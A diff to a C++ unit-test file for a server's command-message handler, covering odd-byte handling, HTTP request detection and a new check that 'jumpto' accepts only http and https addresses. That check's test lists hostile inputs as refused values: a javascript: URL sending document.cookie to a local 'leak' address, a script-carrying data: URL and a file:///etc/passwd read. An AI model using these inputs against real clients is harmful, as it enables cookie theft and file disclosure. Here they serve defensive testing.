@@ -83,12 +83,27 @@ TEST(CommandMessage, RepliesOfBothServers) {
   }
 }
 
-TEST(CommandMessage, CheckAsFiveAsciiBytesIsEchoed) {
-  Calls calls;
-  // "ch" and "ec" read as two CJK characters, the odd "k" is dropped.
-  const auto result = Handle(ServerRole::Game, "check", calls);
-  EXPECT_EQ(result.reply, ToAnsi(u"服务器：" + FromUtf16Le("check")));
-  EXPECT_EQ(result.reply.substr(0, 8), kEchoPrefix);
+TEST(CommandMessage, AnOddLastByteIsLeftForTheNextMessage) {
+  struct Case {
+    const char* name;
+    std::string bytes;
+    std::string reply;
+    std::size_t kept;
+  } cases[] = {
+      // "ch" and "ec" read as U+6863 and U+6365 (GBK E6 A1 A3 B6), "k" is left.
+      {"check as five ASCII bytes", "check", kEchoPrefix + "\xB5\xB5\x92\xCC", 1},
+      {"one byte", "x", "", 1},
+      {"an even message keeps nothing", ToUtf16Le(u"ab"), kEchoPrefix + "ab", 0},
+      {"a command with a byte of the next", ToUtf16Le(u"check") + "c", "count:1", 1},
+      // The 8-bit policy request is read whole, its odd zero byte included.
+      {"policy request", std::string("<policy-file-request/>\0", 23), std::string(kPolicyText), 0},
+  };
+  for (const auto& c : cases) {
+    Calls calls;
+    const auto result = Handle(ServerRole::Game, c.bytes, calls);
+    EXPECT_EQ(result.reply, c.reply) << c.name;
+    EXPECT_EQ(result.kept_bytes, c.kept) << c.name;
+  }
 }
 
 TEST(CommandMessage, JumptoNavigatesToItemOneLessTheLaunchPrefix) {
@@ -96,11 +111,9 @@ TEST(CommandMessage, JumptoNavigatesToItemOneLessTheLaunchPrefix) {
     std::u16string command, address;
   } cases[] = {
       {u"jumpto#client://loadgame|http://host/play?a=1", u"http://host/play?a=1"},
-      {u"jumpto#abc", u""},                   // 18 characters or fewer: empty address
-      {u"jumpto#123456789012345678", u""},
-      {u"jumpto#1234567890123456789", u"9"},
-      {u"jumpto#", u""},                      // the trailing "#" gives an empty item 1
-      {u"jumpto#XXXXXXXXXXXXXXXXXX\"a b\"", u"\"a"},  // a blank ends an unquoted item
+      {u"jumpto#XXXXXXXXXXXXXXXXXXhttps://host/", u"https://host/"},  // the 18 are not checked
+      {u"jumpto#client://loadgame|HTTP://host/", u"HTTP://host/"},    // schemes in any case
+      {u"jumpto#XXXXXXXXXXXXXXXXXXhttp://a b", u"http://a"},  // a blank ends an unquoted item
   };
   for (const auto& c : cases) {
     Calls calls;
@@ -109,6 +122,25 @@ TEST(CommandMessage, JumptoNavigatesToItemOneLessTheLaunchPrefix) {
     ASSERT_EQ(calls.navigations.size(), 1u) << ToUtf8(c.command);
     EXPECT_EQ(calls.navigations[0], c.address) << ToUtf8(c.command);
   }
+}
+
+TEST(CommandMessage, JumptoRefusesEveryAddressButHttpAndHttps) {
+  const std::u16string refused = u"jumpto refused: not an http: or https: address";
+  for (std::u16string_view address : {
+           u"javascript:void(new Image().src='http://127.0.0.1:1/leak-'+document.cookie)",
+           u"JavaScript:alert(1)",
+           u"data:text/html,<script>alert(1)</script>",
+           u"file:///etc/passwd",
+           u" http://host/",  // a leading blank: not the scheme the check saw
+           u"httpx://host/",
+           u"http:/host/",
+           u"",  // 18 characters or fewer
+       }) {
+    EXPECT_EQ(ErrorOf(ServerRole::Entry, ToUtf16Le(u"jumpto#\"client://loadgame|" + std::u16string(address) + u"\"")),
+              refused)
+        << ToUtf8(address);
+  }
+  EXPECT_EQ(ErrorOf(ServerRole::Entry, ToUtf16Le(u"jumpto#abc")), refused);
 }
 
 TEST(CommandMessage, ShowTipIconNumbers) {
@@ -144,7 +176,6 @@ TEST(CommandMessage, ErrorsCarryTheirMessages) {
     std::string bytes;
     std::u16string error;
   } cases[] = {
-      {ServerRole::Entry, "x", u"No mapping for the Unicode character exists in the target multi-byte code page"},
       {ServerRole::Game, ToUtf16Le(u"  \t "), u"List index out of bounds (0)"},
       {ServerRole::Entry, ToUtf16Le(std::u16string(u"\0check", 6)), u"List index out of bounds (0)"},
       {ServerRole::Entry, ToUtf16Le(u"jumpto"), u"List index out of bounds (1)"},
@@ -187,7 +218,10 @@ TEST(CommandMessage, HttpRequestsAreRecognised) {
       {"FOO / HTTP/1.1\r\nhost: a\r\n", true},  // any method, found by its Host header
       {"Host: x", true},
       {"GET/", false},
-      {"get / HTTP/1.1", false},                // methods are case-sensitive
+      {"get / HTTP/1.1", true},                 // methods in any letter case
+      {"\r\n  \tPost /x HTTP/1.1\r\n", true},     // after blanks and line breaks
+      {"\r\nGET", false},                       // a method needs its space
+      {"\x01GET / HTTP/1.1", false},
       {"<policy-file-request/>", false},
       {"c\0h\0e\0c\0k\0", false},
       {"G\0E\0T\0 \0", false},                  // UTF-16LE commands never match
